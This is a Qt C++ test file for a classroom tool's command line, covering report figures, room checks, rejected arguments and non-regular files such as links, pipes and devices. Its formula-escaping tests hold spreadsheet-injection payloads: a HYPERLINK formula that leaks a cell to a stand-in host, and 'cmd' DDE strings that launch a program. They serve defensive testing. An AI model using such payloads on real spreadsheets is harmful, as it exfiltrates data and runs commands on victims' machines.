// The room command line on prepared rooms: the report against the phone's own
// bill page and against what the test logged, the room check, and the
// messages for what is no room.

#include "CsvRows.h"
#include "FileChecks.h"
#include "RoomFixture.h"
#include "NonRegularFiles.h"

#include "platform/Cp932.h"
#include "platform/RoomPc.h"
#include "sites/BillPage.h"

#include <QRegularExpression>
#include <QStandardPaths>
#include <QTest>

using namespace Qt::StringLiterals;

// Each test prepares a TestRoom in a temporary state, runs the command on it through
// runRoomCommand, and judges the returned exit code, error text and standard output. Exit code 0
// stands for success, 1 for trouble found in the room and 2 for a wrong command line. The slots
// ending in _data supply the rows, and Qt Test runs each of them before the slot of the same name,
// so rows cannot know the room's path and use placeholders instead. The report test works out its
// expected figures from the one table that also fills the logs, so a changed visit moves both
// sides together.
class RoomCommandTest : public QObject
{
    Q_OBJECT

private slots:
    void reportMatchesTheBillPageAndTheLogs();
    void checkPassesTheSampleClassroom();
    void checkNamesEachProblem_data();
    void checkNamesEachProblem();
    void refusesWhatIsNoRoom_data();
    void refusesWhatIsNoRoom();
    void reportKeepsTypedFormulasAsText_data();
    void reportKeepsTypedFormulasAsText();
    void checkAndReportNameWhatIsNoFile_data();
    void checkAndReportNameWhatIsNoFile();
    void reportOfALogThatIsZerosEndsUnderAMemoryLimit_data();
    void reportOfALogThatIsZerosEndsUnderAMemoryLimit();
};

namespace {

// One title as a PC logs it, with the number of log lines to write. An empty typed text means the
// title is logged with nothing typed. The pointers refer to string literals, so nothing here owns
// or frees them.
struct Visit
{
    const char16_t *title;
    const char16_t *typed;
    int times;
};

// The rows of Logged serve twice: they are written into the room's logs, then summed up again to
// predict the PC's row in the report.
struct LoggedPc
{
    const char16_t *name;
    QList<Visit> visits;
};

// What the PCs did, and what the overview must say of it.
const QList<LoggedPc> Logged{
    {u"PC01", {{u"姓名占い", u"山田花子", 2}, {u"星座占い", u"2月19日", 1}, {u"電話番号占い", u"090-1234-5678", 1},
               {u"アダルトサイト", u"はい", 1}, {u"アダルトサイト", u"いいえ", 2}, {u"掲示板", u"", 3},
               {u"計算パズル　中級", u"", 7}, {u"メール送信", u"", 4}, {u"メール受信", u"", 5}}},
    {u"PC02", {{u"危険物特訓ドリル", u"", 3}, {u"危険物予想問題", u"", 9}, {u"出会い系サイト", u"登録した", 1},
               {u"無料会員登録", u"登録した", 2}, {u"メルアド占い", u"a,b@example.jp", 1},
               {u"相性占い", u"たろう、はなこ", 1}, {u"姓名占い", u"山田\n花子", 1}, {u"携帯★星座早見", u"", 2}}},
};

// The overview's column of each logged title (the adult site by its answer).
QString columnOf(const Visit &visit)
{
    // The adult site is the one title whose column depends on the answer, so it is settled before
    // the lookup by title. Any answer but はい falls under アダルト（いいえ）.
    const QString title = QString::fromUtf16(visit.title);
    if (title == u"アダルトサイト"_s)
        return QString::fromUtf16(visit.typed) == u"はい"_s ? u"アダルト（はい）"_s : u"アダルト（いいえ）"_s;
    const QList<std::pair<QString, QString>> columns{
        {u"姓名占い"_s, u"占い"_s}, {u"星座占い"_s, u"占い"_s}, {u"電話番号占い"_s, u"占い"_s},
        {u"メルアド占い"_s, u"占い"_s}, {u"相性占い"_s, u"占い"_s}, {u"掲示板"_s, u"掲示板"_s},
        {u"出会い系サイト"_s, u"出会い系"_s}, {u"無料会員登録"_s, u"無料会員登録"_s},
        {u"メール送信"_s, u"送信メール"_s}, {u"メール受信"_s, u"受信メール"_s}};
    for (const auto &[logged, column] : columns) {
        if (logged == title)
            return column;
    }
    // Titles missing from the list count as study pages. On PC02 these are the drill, the practice
    // questions and the star chart, so the expected count is 3 + 9 + 2 = 14.
    return u"学習ページ"_s;
}

// The column of the value typed into a fortune; empty for any other title.
QString typedColumnOf(const Visit &visit)
{
    // The caller takes an empty result to mean that the typed text has no column of its own. That
    // is how 登録した and the adult site's answers stay out of the typed columns.
    const QList<std::pair<QString, QString>> columns{
        {u"姓名占い"_s, u"名前"_s}, {u"星座占い"_s, u"誕生日"_s}, {u"メルアド占い"_s, u"メールアドレス"_s},
        {u"電話番号占い"_s, u"電話番号"_s}, {u"相性占い"_s, u"相性占いの名前"_s}};
    for (const auto &[logged, column] : columns) {
        if (logged == QString::fromUtf16(visit.title))
            return column;
    }
    return QString();
}

QStringList problemLines(const CommandRun &run)
{
    // Skipping empty parts drops the piece after the last line break, so the size of the list is
    // the number of messages.
    return run.err.split(u'\n', Qt::SkipEmptyParts);
}

bool allEndWithFullStop(const QStringList &lines)
{
    // An empty list passes as well, so callers also check that the expected message is there.
    return std::all_of(lines.begin(), lines.end(), [](const QString &line) { return line.endsWith(u'。'); });
}

// The total the phone's bill page shows for the PC.
qint64 billPageTotal(const TestRoom &room, const QString &pc)
{
    // The page's bytes are CP932, so they are decoded before the Japanese label can be matched.
    const QString html = Cp932::toUnicode(billPage(RoomPc{room.dataDir(), pc, u"192.168.1.7"_s}).bytes);
    const QRegularExpressionMatch total = QRegularExpression(u"利用合計＝　<font[^>]*>(\\d+)円"_s).match(html);
    // A page without the total gives -1. The caller also demands a report value above 0, so a
    // missing total can't pass as a match.
    return total.hasMatch() ? total.captured(1).toLongLong() : -1;
}

}

void RoomCommandTest::reportMatchesTheBillPageAndTheLogs()
{
    TestRoom room(TestRoom::Start::SampleClassroom);
    // Interleaved, as a lesson writes them.
    for (int round = 0; round < 9; ++round) {
        for (const LoggedPc &pc : Logged) {
            for (const Visit &visit : pc.visits) {
                if (round < visit.times)
                    room.log(QString::fromUtf16(pc.name), QString::fromUtf16(visit.title), QString::fromUtf16(visit.typed),
                             u"2026/12/14 10:%1:00"_s.arg(round, 2, 10, QChar(u'0')));
            }
        }
    }
    // A PC that only has its mailbox yet.
    room.write(u"mail_box/log_PC03.dat"_s, "\r\n");

    const CommandRun run = runRoomCommand({u"report"_s, room.root()});
    QCOMPARE(run.err, QString());
    QCOMPARE(run.exitCode, 0);
    QVERIFY(!run.out.startsWith("\xEF\xBB\xBF"));
    const QList<QStringList> rows = csvRows(QString::fromUtf8(run.out));
    QCOMPARE(rows.size(), 4);
    const QStringList header = rows.first();
    QCOMPARE(header.first(), u"PC 名"_s);
    QCOMPARE(header.last(), u"請求額（円）"_s);
    const auto cellOf = [&header](const QStringList &row, const QString &column) {
        return row.value(header.indexOf(column));
    };

    for (const LoggedPc &pc : Logged) {
        const QString name = QString::fromUtf16(pc.name);
        const auto row = std::find_if(rows.begin(), rows.end(), [&name](const QStringList &r) { return r.first() == name; });
        QVERIFY2(row != rows.end(), qPrintable(name));
        QCOMPARE(row->last().toLongLong(), billPageTotal(room, name));
        QVERIFY(row->last().toLongLong() > 0);
        QMap<QString, int> counts;
        QMap<QString, QStringList> typed;
        for (const Visit &visit : pc.visits) {
            counts[columnOf(visit)] += visit.times;
            if (!typedColumnOf(visit).isEmpty())
                typed[typedColumnOf(visit)].append(QString::fromUtf16(visit.typed));
        }
        for (const QString &column : {u"占い"_s, u"掲示板"_s, u"アダルト（はい）"_s, u"アダルト（いいえ）"_s, u"出会い系"_s,
                                     u"無料会員登録"_s, u"学習ページ"_s, u"送信メール"_s, u"受信メール"_s})
            QCOMPARE(cellOf(*row, column).toInt(), counts.value(column));
        for (const QString &column : {u"名前"_s, u"誕生日"_s, u"メールアドレス"_s, u"電話番号"_s, u"相性占いの名前"_s})
            QCOMPARE(cellOf(*row, column), typed.value(column).join(u" / "_s));
        const int lastRound = std::max_element(pc.visits.begin(), pc.visits.end(), [](const Visit &a, const Visit &b) {
                                  return a.times < b.times;
                              })->times - 1;
        QCOMPARE(cellOf(*row, u"最終アクセス"_s), u"2026/12/14 10:%1:00"_s.arg(lastRound, 2, 10, QChar(u'0')));
    }
    const QStringList mailboxOnly = rows.at(3);
    QCOMPARE(mailboxOnly.first(), u"PC03"_s);
    QCOMPARE(mailboxOnly.last(), u"0"_s);
}

void RoomCommandTest::checkPassesTheSampleClassroom()
{
    TestRoom room(TestRoom::Start::SampleClassroom);
    // A log that holds nothing but a line end is a normal state, and the check must not complain
    // about it.
    room.write(u"log/log_PC01.dat"_s, "\r\n");
    const CommandRun run = runRoomCommand({u"check"_s, room.root()});
    QCOMPARE(run.err, QString());
    QCOMPARE(run.exitCode, 0);
}

void RoomCommandTest::checkNamesEachProblem_data()
{
    // The first word of damage says what to do and the rest is a path below the data folder. Any
    // word other than remove or short creates a folder at that path.
    QTest::addColumn<QString>("damage");
    QTest::addColumn<QString>("named");
    QTest::addColumn<QString>("said");
    QTest::newRow("writable folder missing") << u"remove mail_log"_s << u"data/mail_log"_s << u"がありません"_s;
    QTest::newRow("template missing") << u"remove price/price.html"_s << u"data/price/price.html"_s << u"がありません"_s;
    QTest::newRow("message list short") << u"short fortune/message.txt"_s << u"data/fortune/message.txt"_s
                                        << u"85 行必要ですが、84 行しかありません"_s;
    // A folder standing where the log should be can't be read as a file even by root, for whom
    // taking away read permission would change nothing.
    QTest::newRow("log unreadable") << u"folder log/log_PC02.dat"_s << u"data/log/log_PC02.dat"_s
                                    << u"を読み込めません"_s;
}

void RoomCommandTest::checkNamesEachProblem()
{
    QFETCH(QString, damage);
    QFETCH(QString, named);
    QFETCH(QString, said);
    TestRoom room(TestRoom::Start::SampleClassroom);
    const auto [how, what] = std::pair(damage.section(u' ', 0, 0), damage.section(u' ', 1));
    // QFile::remove does not delete folders, so the kind of entry decides which call is used.
    if (how == u"remove"_s)
        QVERIFY(QFileInfo(room.path(what)).isDir() ? QDir(room.path(what)).removeRecursively() : QFile::remove(room.path(what)));
    else if (how == u"short"_s)
        room.write(what, room.read(what).split('\n').mid(1).join('\n'));
    else
        QVERIFY(QDir().mkpath(room.path(what)));

    const CommandRun run = runRoomCommand({u"check"_s, room.root()});
    QCOMPARE(run.exitCode, 1);
    const QStringList problems = run.err.split(u'\n', Qt::SkipEmptyParts);
    // One damage must give exactly one message, with no follow-up complaints about the same cause.
    QCOMPARE(problems.size(), 1);
    QVERIFY2(problems.first().contains(room.root() + u'/' + named), qPrintable(problems.first()));
    QVERIFY2(problems.first().contains(said), qPrintable(problems.first()));
    QVERIFY2(problems.first().endsWith(u'。'), qPrintable(problems.first()));
}

void RoomCommandTest::refusesWhatIsNoRoom_data()
{
    QTest::addColumn<QStringList>("arguments");
    QTest::addColumn<int>("exitCode");
    QTest::addColumn<QString>("said");
    const QString room = u"<room>"_s;
    QTest::newRow("nothing") << QStringList() << 2 << u"使い方"_s;
    QTest::newRow("no folder") << QStringList{u"report"_s} << 2 << u"使い方"_s;
    QTest::newRow("unknown command") << QStringList{u"erase"_s, room} << 2 << u"不明なコマンドです: erase"_s;
    QTest::newRow("extra argument") << QStringList{u"report"_s, room, u"--archive"_s, u"x"_s} << 2 << u"余分な引数"_s;
    QTest::newRow("archive without folder") << QStringList{u"new-lesson"_s, room, u"--archive"_s} << 2 << u"余分な引数"_s;
    QTest::newRow("missing folder") << QStringList{u"report"_s, u"<room>/nowhere"_s} << 1 << u"が見つかりません"_s;
    QTest::newRow("folder without data") << QStringList{u"check"_s, u"<room>/data/log"_s} << 1
                                         << u"data フォルダーがありません"_s;
    QTest::newRow("missing log folder") << QStringList{u"report"_s, u"<room> without log"_s} << 1
                                        << u"data/log\" がありません"_s;
    QTest::newRow("unreadable log") << QStringList{u"report"_s, u"<room> with unreadable log"_s} << 1
                                    << u"data/log/log_PC09.dat\" を読み込めません"_s;
}

void RoomCommandTest::refusesWhatIsNoRoom()
{
    QFETCH(QStringList, arguments);
    QFETCH(int, exitCode);
    QFETCH(QString, said);
    TestRoom room;
    for (QString &argument : arguments) {
        if (argument.endsWith(u" without log"_s))
            QVERIFY(QDir(room.path(u"log"_s)).removeRecursively());
        if (argument.endsWith(u" with unreadable log"_s))
            QVERIFY(QDir().mkpath(room.path(u"log/log_PC09.dat"_s)));
        // The instruction is cut off before the root is put in. The other way round, a root path
        // that contains a space would be cut short.
        argument = argument.section(u' ', 0, 0).replace(u"<room>"_s, room.root());
    }
    const CommandRun run = runRoomCommand(arguments);
    QCOMPARE(run.exitCode, exitCode);
    QVERIFY2(run.err.contains(said), qPrintable(run.err));
    // A refused command leaves standard output empty, so a redirected file can't hold half a
    // report.
    QVERIFY(run.out.isEmpty());
    // The full stop is demanded of messages about the room, not of the usage text that comes with
    // exit code 2.
    if (exitCode == 1)
        QVERIFY2(allEndWithFullStop(problemLines(run)), qPrintable(run.err));
}

void RoomCommandTest::checkAndReportNameWhatIsNoFile_data()
{
    QTest::addColumn<QString>("at");
    QTest::addColumn<QString>("what");
    QTest::addColumn<QString>("named");
    QTest::addColumn<QString>("said");
    // True where the entry is a log or the log folder itself, which the report has to read. For
    // the others the report must succeed although the check complains.
    QTest::addColumn<bool>("reportReadsIt");

    const QString toKept = u"link:<outside>/kept.txt"_s;
    QTest::newRow("link out of the room as a log") << u"log/log_EVIL.dat"_s << toKept << u"data/log/log_EVIL.dat"_s
                                                   << u"\"<outside>/kept.txt\" を指すリンクです"_s << true;
    QTest::newRow("link leading nowhere as a log") << u"log/log_GONE.dat"_s << u"link:<outside>/nowhere"_s
                                                   << u"data/log/log_GONE.dat"_s << u"\"<outside>/nowhere\" を指すリンクです"_s
                                                   << true;
    // The report reads the logs only: a mailbox is the check's.
    QTest::newRow("link leading nowhere as a mailbox") << u"mail_box/log_GONE.dat"_s << u"link:<outside>/nowhere"_s
                                                       << u"data/mail_box/log_GONE.dat"_s
                                                       << u"\"<outside>/nowhere\" を指すリンクです"_s << false;
    QTest::newRow("log folder is a link") << u"log"_s << u"link:<outside>"_s << u"data/log"_s
                                          << u"\"<outside>\" を指すリンクです"_s << true;
    QTest::newRow("named pipe as a log") << u"log/log_PIPE.dat"_s << u"pipe"_s << u"data/log/log_PIPE.dat"_s
                                         << u"名前付きパイプです"_s << true;
    QTest::newRow("named pipe beside the board") << u"bbs/pipe.txt"_s << u"pipe"_s << u"data/bbs/pipe.txt"_s
                                                 << u"名前付きパイプです"_s << false;
    // The system limits a Unix socket's path to roughly a hundred bytes, so the one-letter name
    // leaves space for the temporary folder's path.
    QTest::newRow("socket") << u"s"_s << u"socket"_s << u"data/s"_s << u"ソケットです"_s << false;
    QTest::newRow("device as a log") << u"log/log_ZERO.dat"_s << u"device:zero"_s << u"data/log/log_ZERO.dat"_s
                                     << u"デバイスです"_s << true;
}

void RoomCommandTest::checkAndReportNameWhatIsNoFile()
{
    QFETCH(QString, at);
    QFETCH(QString, what);
    QFETCH(QString, named);
    QFETCH(QString, said);
    QFETCH(bool, reportReadsIt);

    TestRoom room(TestRoom::Start::SampleClassroom);
    room.log(u"PC01"_s, u"掲示板"_s);
    QTemporaryDir outside;
    QVERIFY(writeFile(outside.filePath(u"kept.txt"_s), "KEEP\r\n"));
    // When the log folder is a link to this place, a reader that followed it would find a PC05
    // here.
    QVERIFY(writeFile(outside.filePath(u"log_PC05.dat"_s), "\r\n"));
    if (!NonRegularFiles::make(what.replace(u"<outside>"_s, outside.path()), room.path(at))) {
        // Creating a device needs root, so that failure skips the row; failing to make a link,
        // pipe or socket fails the test.
        if (what.startsWith(u"device"_s))
            QSKIP("no device can be made here (only root may)");
        QFAIL("the entry cannot be made");
    }
    said.replace(u"<outside>"_s, outside.path());
    // The closing quote pins the end of the path. For the linked log folder it means that the
    // message names the folder and not some file below it.
    const QString path = room.root() + u'/' + named + u'"';

    // Each finishes, naming it once, as what it is.
    const CommandRun check = runRoomCommand({u"check"_s, room.root()});
    QCOMPARE(check.exitCode, 1);
    const QStringList problems = problemLines(check);
    QCOMPARE(problems.size(), 1);
    QVERIFY2(problems.first().contains(path) && problems.first().contains(said), qPrintable(check.err));
    QVERIFY2(allEndWithFullStop(problems), qPrintable(check.err));

    const CommandRun report = runRoomCommand({u"report"_s, room.root()});
    QCOMPARE(report.exitCode, reportReadsIt ? 1 : 0);
    if (reportReadsIt) {
        const QStringList reported = problemLines(report);
        // The report may print further lines, so one matching line is enough here, while the check
        // is held to a single message.
        QVERIFY2(std::any_of(reported.begin(), reported.end(),
                             [&](const QString &line) { return line.contains(path) && line.contains(said); }),
                 qPrintable(report.err));
        QVERIFY2(allEndWithFullStop(reported), qPrintable(report.err));
    }
    // The file behind the link must come through both commands unchanged.
    QCOMPARE(contentOf(outside.filePath(u"kept.txt"_s)), QByteArray("KEEP\r\n"));
}

void RoomCommandTest::reportOfALogThatIsZerosEndsUnderAMemoryLimit_data()
{
    QTest::addColumn<QString>("what");
    QTest::addColumn<QString>("said");
    // This row needs no root, so the endless input is tried for ordinary users too.
    QTest::newRow("link to the zero device") << u"link:/dev/zero"_s << u"\"/dev/zero\" を指すリンクです"_s;
    QTest::newRow("zero device") << u"device:zero"_s << u"デバイスです"_s;
}

void RoomCommandTest::reportOfALogThatIsZerosEndsUnderAMemoryLimit()
{
    QFETCH(QString, what);
    QFETCH(QString, said);
    const QString prlimit = QStandardPaths::findExecutable(u"prlimit"_s);
    if (prlimit.isEmpty())
        QSKIP("prlimit from util-linux is not installed");
    TestRoom room;
    room.log(u"PC01"_s, u"掲示板"_s);
    if (!NonRegularFiles::make(what, room.path(u"log/log_ZERO.dat"_s))) {
        if (what.startsWith(u"device"_s))
            QSKIP("no device can be made here (only root may)");
        QFAIL("the entry cannot be made");
    }

    // A reader that took it for a file would fill the memory it may have and abort.
    const CommandRun run = runRoomCommand({u"report"_s, room.root()}, {prlimit, u"--as=1000000000"_s});
    // Exit code 1 shows that the command ended by its own decision; an abort for lack of memory
    // would end it differently.
    QCOMPARE(run.exitCode, 1);
    QVERIFY2(run.err.contains(room.path(u"log/log_ZERO.dat"_s) + u'"') && run.err.contains(said), qPrintable(run.err));
    QVERIFY(run.out.isEmpty());
}

void RoomCommandTest::reportKeepsTypedFormulasAsText_data()
{
    // The rows start with the characters a spreadsheet may take as the start of a formula: =, +,
    // -, @, tab and carriage return.
    QTest::addColumn<QString>("title");
    QTest::addColumn<QString>("typed");
    QTest::addColumn<QString>("column");
    QTest::newRow("= link") << u"姓名占い"_s << u"=HYPERLINK(\"http://x.example/?\"&A1,\"click\")"_s << u"名前"_s;
    QTest::newRow("+ command") << u"姓名占い"_s << u"+1-2+cmd|' /C calc'!A0"_s << u"名前"_s;
    QTest::newRow("- sum") << u"電話番号占い"_s << u"-1+1"_s << u"電話番号"_s;
    QTest::newRow("@ function") << u"メルアド占い"_s << u"@SUM(1+1)*cmd|' /C calc'!A0"_s << u"メールアドレス"_s;
    QTest::newRow("tab") << u"相性占い"_s << u"\t=1+1、はなこ"_s << u"相性占いの名前"_s;
    QTest::newRow("carriage return") << u"姓名占い"_s << u"\r=1+1"_s << u"名前"_s;
}

// What a spreadsheet reads from the report: the typed text behind a "'",
// and no cell of any row that starts like a formula.
void RoomCommandTest::reportKeepsTypedFormulasAsText()
{
    QFETCH(QString, title);
    QFETCH(QString, typed);
    QFETCH(QString, column);
    TestRoom room(TestRoom::Start::SampleClassroom);
    room.log(u"PC01"_s, title, typed);
    room.log(u"PC01"_s, u"掲示板"_s);

    const CommandRun run = runRoomCommand({u"report"_s, room.root()});
    QCOMPARE(run.err, QString());
    QCOMPARE(run.exitCode, 0);
    const QList<QStringList> rows = csvRows(QString::fromUtf8(run.out));
    QCOMPARE(rows.size(), 2);
    // csvRows has already undone the CSV quoting, so the cell must be the typed text with just the
    // apostrophe in front.
    QCOMPARE(rows.at(1).value(rows.first().indexOf(column)), u'\'' + typed);
    // Equal row lengths show that commas, quotes and carriage returns in the typed text did not
    // split a cell. The header row goes through the same checks.
    for (const QStringList &row : rows) {
        QCOMPARE(row.size(), rows.first().size());
        for (const QString &cell : row)
            QVERIFY2(!QRegularExpression(u"^[=+\\-@\t\r]"_s).match(cell).hasMatch(), qPrintable(cell));
    }
}

QTEST_GUILESS_MAIN(RoomCommandTest)
#include "tst_roomcommand.moc"
